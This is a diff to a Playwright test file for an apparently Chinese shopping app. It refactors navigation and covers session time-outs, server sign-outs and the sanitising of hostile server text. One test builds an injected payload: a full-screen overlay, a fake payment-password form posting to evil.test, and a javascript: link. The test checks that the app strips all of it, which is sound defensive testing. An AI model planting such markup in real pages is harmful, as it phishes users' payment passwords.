@@ -2,7 +2,11 @@ import { test, expect, MEMBERS } from './fixtures';
 
 // Requests that never answer, server texts that try to be pages, and sign-outs by the server.
 test.describe('failures the member must not be stuck in', () => {
-  test('a renewal that never answers ends on the sign-in screen after the time-out', async ({ app, page, sandbox }) => {
+  test('a renewal that never answers ends on the sign-in screen after the time-out', async ({
+    app,
+    page,
+    sandbox,
+  }) => {
     await page.clock.install();
     await app.signInAs(MEMBERS.first);
     await sandbox.knob('expireAccessTokens', true);
@@ -25,7 +29,7 @@ test.describe('failures the member must not be stuck in', () => {
     await app.signInAs(MEMBERS.first);
     await app.open('/shangpinxiangqing/101');
     await expect(app.shown('shangpinxiangqing')).toBeVisible();
-    await page.evaluate(() => (location.hash = '#/xianshangzhifu/101'));
+    await app.go('/xianshangzhifu/101', 'xianshangzhifu');
     const screen = app.shown('xianshangzhifu');
     await expect(screen.getByRole('button', { name: '立即支付' })).toBeEnabled();
     await sandbox.fault({ path: 'api/gouwuche/lijigoumai', delay: 120_000 });
@@ -58,29 +62,38 @@ test.describe('failures the member must not be stuck in', () => {
     expect(await page.evaluate(() => (window as unknown as { __xss?: number }).__xss)).toBeUndefined();
   });
 
-  test('after a sign-out by the server, none of the member’s kept screens is left', async ({ app, page, sandbox }) => {
+  test('after a sign-out by the server, none of the member’s kept screens is left', async ({
+    app,
+    page,
+    sandbox,
+  }) => {
     await app.signInAs(MEMBERS.first);
     await app.open('/shangpinxiangqing/101');
     await expect(app.shown('shangpinxiangqing')).toBeVisible();
-    await page.evaluate(() => (location.hash = '#/sousuoSP'));
-    await expect(app.shown('sousuoSP')).toBeVisible();
+    await app.go('/sousuoSP', 'sousuoSP');
     await sandbox.knob('expireAccessTokens', true);
     await sandbox.knob('revokeRefreshTokens', true);
-    await page.evaluate(() => (location.hash = '#/qiandao'));
-    await expect(app.shown('denglu')).toBeVisible();
+    await app.go('/qiandao', 'denglu');
     await expect(page.locator('.vmr-screen[data-state="shangpinxiangqing"]')).toHaveCount(0);
     await expect(page.locator('.vmr-screen[data-state="sousuoSP"]')).toHaveCount(0);
   });
 
-  test('a server text carrying a full-screen cover and a password form shows neither', async ({ app, page, sandbox }) => {
+  test('a server text carrying a full-screen cover and a password form shows neither', async ({
+    app,
+    page,
+    sandbox,
+  }) => {
     const hostile =
       '<p>协议正文</p>' +
       '<div class="van-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">恭喜中奖</div>' +
       '<form action="https://evil.test/steal"><input type="password" placeholder="请输入支付密码"><button>确定</button></form>' +
       '<a href="javascript:alert(1)">点此</a> <a href="https://help.velmaro.test/">帮助</a>';
-    await sandbox.fault({ path: 'api/user/getruanjianxukeshuoming', answer: JSON.stringify([{ RLcontent: hostile }]) });
+    await sandbox.fault({
+      path: 'api/user/getruanjianxukeshuoming',
+      answer: JSON.stringify([{ RLcontent: hostile }]),
+    });
     await app.open('/zhuce');
-    await page.evaluate(() => (location.hash = '#/ruanjianxukeshuoming'));
+    await app.go('/ruanjianxukeshuoming', 'ruanjianxukeshuoming');
     const text = app.shown('ruanjianxukeshuoming').locator('.vmr-agreement');
     await expect(text).toContainText('协议正文');
     await expect(text.locator('[style], form, input, button, .van-overlay')).toHaveCount(0);
